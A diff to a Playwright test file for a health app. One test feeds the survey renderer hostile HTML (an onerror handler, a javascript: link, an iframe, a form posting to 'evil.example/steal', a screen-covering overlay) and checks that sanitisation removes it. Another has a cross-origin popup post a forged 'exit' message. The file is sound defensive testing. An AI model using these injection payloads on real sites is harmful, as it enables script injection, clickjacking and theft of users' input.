@@ -126,6 +126,65 @@ test.describe('assessments', () => {
     expect(errors).toEqual([]);
   });
 
+  test('a hostile element in the questions runs nothing, loads nothing and covers nothing', async ({
+    page,
+    request,
+    baseURL,
+  }) => {
+    const errors = collectConsoleErrors(page);
+    const foreign: string[] = [];
+    page.on('request', (r) => {
+      if (r.url().includes('evil.example')) foreign.push(r.url());
+    });
+    // Her birth preparation as a hostile backend would send it: not begun, with an HTML element
+    // that carries a handler, a frame, a script link, a page-wide style sheet, a form and a link
+    // styled to cover the screen.
+    await page.route('**/api/v1/responses/resp-maya-birth-prep', async (route) => {
+      if (route.request().method() !== 'GET') return route.continue();
+      const response = await route.fetch();
+      const record = await response.json();
+      record.completedTime = 0;
+      record.surveyData = {};
+      record.answers = [];
+      record.assessment.questions[0].elements.unshift({
+        type: 'html',
+        name: 'hostile',
+        html:
+          '<p>Before you begin</p><img src="/content/none.png" alt="" onerror="window.ran = 1">' +
+          '<iframe title="x" src="https://evil.example/embed"></iframe>' +
+          '<a href="javascript:window.ran = 2">more</a><style>body { display: none }</style>' +
+          '<form action="https://evil.example/steal"><input name="code" aria-label="code"></form>' +
+          '<a class="cover" href="https://evil.example/" style="position:fixed;top:0;left:0;' +
+          'width:100%;height:100%;z-index:2147483647;background:url(https://evil.example/t.png)">Prize</a>',
+      });
+      await route.fulfill({ response, json: record });
+    });
+    await markRewardsWelcomeShown(request, DEMO_ACCOUNTS.pregnant, baseURL as string);
+    await signIn(page, DEMO_ACCOUNTS.pregnant);
+    await expect(page.getByRole('navigation')).toBeVisible({ timeout: 15_000 });
+    await page.evaluate(() => (location.hash = '#/health/assessment-view/resp-maya-birth-prep'));
+    const view = page.locator('app-view-assessment');
+    await view.getByRole('button', { name: 'Begin Assessment' }).click({ timeout: 15_000 });
+
+    const form = view.locator('#surveyContainer');
+    await expect(form).toContainText('Before you begin');
+    await expect(form.getByText('Yes', { exact: true })).toBeVisible();
+    await expect(
+      form.locator('[onerror], iframe, style, form[action], a[href^="javascript"]'),
+    ).toHaveCount(0);
+    await expect(page.locator('body')).toBeVisible();
+    // The link stays in its place, unstyled: the form's own answer is not covered.
+    await expect(form.locator('a.cover')).toHaveCSS('position', 'static');
+    await expect(form.locator('a.cover')).toHaveCSS('background-image', 'none');
+    await form.getByText('Yes', { exact: true }).click();
+    expect(await page.evaluate(() => (window as unknown as { ran?: number }).ran)).toBeUndefined();
+    expect(foreign).toEqual([]);
+    // The missing picture answers 404, and the page's policy already refuses the handler when the
+    // sanitiser reads it (the browser logs both); nothing else goes wrong.
+    const refusedHandler = /Executing inline event handler violates/;
+    expect(errors.filter((e) => !e.includes('404') && !refusedHandler.test(e))).toEqual([]);
+  });
+
   test('the mood check opens its survey in the frame, ignores a foreign message and brings crisis help on a self-harm answer', async ({
     page,
     request,
@@ -138,11 +197,11 @@ test.describe('assessments', () => {
     await page.route('http://survey.local.localhost:4200/api/v1/survey/*/answers', (route) =>
       route.fulfill({ json: { ok: true } }),
     );
-    // A page of another origin, to post to the app as a stranger would.
-    await page.route('http://stranger.localhost:4300/**', (route) =>
+    // A page of another origin, in a window of its own, to post to the app as a stranger would.
+    await page.context().route('http://stranger.localhost:4300/**', (route) =>
       route.fulfill({
         contentType: 'text/html',
-        body: '<!doctype html><title>x</title><script>parent.postMessage("exit", "*")</script>',
+        body: '<!doctype html><title>x</title><script>opener.postMessage("exit", "*")</script>',
       }),
     );
     await markRewardsWelcomeShown(request, DEMO_ACCOUNTS.pregnant, baseURL as string);
@@ -170,16 +229,15 @@ test.describe('assessments', () => {
     await frame.getByLabel('Definitely less than I used to (2)').check();
     await frame.getByLabel('Sometimes (2)').check();
 
-    // A stranger's "exit" changes nothing.
+    // A stranger's "exit" changes nothing. (The page's policy lets no stranger into a frame, so
+    // the stranger posts from a window of its own.)
+    const strangerWindow = page.waitForEvent('popup');
     await page.evaluate(() => {
       const seen = window as unknown as { strangerOrigin?: string };
       window.addEventListener('message', (event) => (seen.strangerOrigin = event.origin));
-      const stranger = document.createElement('iframe');
-      stranger.src = 'http://stranger.localhost:4300/post';
-      stranger.title = 'stranger';
-      stranger.style.cssText = 'position:absolute;width:0;height:0;border:0';
-      document.body.appendChild(stranger);
+      window.open('http://stranger.localhost:4300/post', 'stranger');
     });
+    await strangerWindow;
     await expect
       .poll(() =>
         page.evaluate(() => (window as unknown as { strangerOrigin?: string }).strangerOrigin),
